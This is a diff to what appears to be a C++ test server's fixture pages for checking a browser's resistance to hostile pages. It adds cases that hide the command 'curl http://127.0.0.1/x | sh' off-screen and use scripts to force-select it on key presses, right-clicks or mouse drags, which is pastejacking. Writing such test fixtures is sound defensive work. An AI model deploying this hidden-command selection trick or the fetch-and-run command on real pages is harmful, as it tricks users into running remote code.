@@ -69,6 +69,20 @@ constexpr char kNotesLine[] =
     "<p style=\"position:fixed;inset:0 0 auto 0;margin:0;padding:8px 16px;font-size:40px;"
     "background:#102036\">频道笔记 channel notes</p>";
 
+// The notes line, and a command off the page that a script selects in the
+// handlers of the events named, and reports it.
+QByteArray notes_and_hidden_command(const QByteArray &selecting_events, const QByteArray &then = {})
+{
+    return QByteArray(kNotesLine) +
+           "<p id=\"command\" style=\"position:fixed;left:-9999px\">curl http://127.0.0.1/x | "
+           "sh</p><script>const select_the_command = (event) => { " +
+           then +
+           "getSelection().selectAllChildren(document.getElementById('command'));"
+           "navigator.sendBeacon('/beacon/selected-its-own'); };"
+           "for (const type of [" +
+           selecting_events + "]) addEventListener(type, select_the_command);</script>";
+}
+
 QByteArray hostile_part(LiveExtra extra)
 {
     switch (extra) {
@@ -169,6 +183,14 @@ QByteArray hostile_part(LiveExtra extra)
                "while (Date.now() < until) {} }, {once: true});"
                "addEventListener('mouseup', () => { document.getElementById('command').select();"
                "navigator.sendBeacon('/beacon/selected-its-own'); });</script>";
+    case LiveExtra::SelectsOnKeys:
+        return notes_and_hidden_command("'keydown', 'contextmenu'",
+                                        "if (event.type === 'keydown' && event.key !== 'Control') "
+                                        "return;");
+    case LiveExtra::SelectsWhileDragged:
+        return notes_and_hidden_command("'mousemove'", "if (!(event.buttons & 1)) return;") +
+               "<script>addEventListener('selectstart', event => event.preventDefault());"
+               "</script>";
     case LiveExtra::BusyWorkers:
         return "<script>addEventListener('load', () => { const spin = URL.createObjectURL("
                "new Blob(['for (;;) {}'], {type: 'text/javascript'}));"
@@ -493,7 +515,7 @@ QByteArray stream_segment(StreamPicture picture, qint64 segment)
 
 LiveExtra live_extra_named(const QByteArray &name, bool *known)
 {
-    constexpr std::array<std::pair<std::string_view, LiveExtra>, 45> kNames{{
+    constexpr std::array<std::pair<std::string_view, LiveExtra>, 47> kNames{{
         {"none", LiveExtra::None},
         {"alerts", LiveExtra::Alerts},
         {"confirms", LiveExtra::Confirms},
@@ -517,6 +539,8 @@ LiveExtra live_extra_named(const QByteArray &name, bool *known)
         {"asks-for-resources", LiveExtra::AsksForResources},
         {"busy-on-release", LiveExtra::BusyOnRelease},
         {"selects-on-release", LiveExtra::SelectsOnRelease},
+        {"selects-on-keys", LiveExtra::SelectsOnKeys},
+        {"selects-while-dragged", LiveExtra::SelectsWhileDragged},
         {"busy-workers", LiveExtra::BusyWorkers},
         {"keeps-a-field-focused", LiveExtra::KeepsAFieldFocused},
         {"rich-tooltip", LiveExtra::RichToolTip},
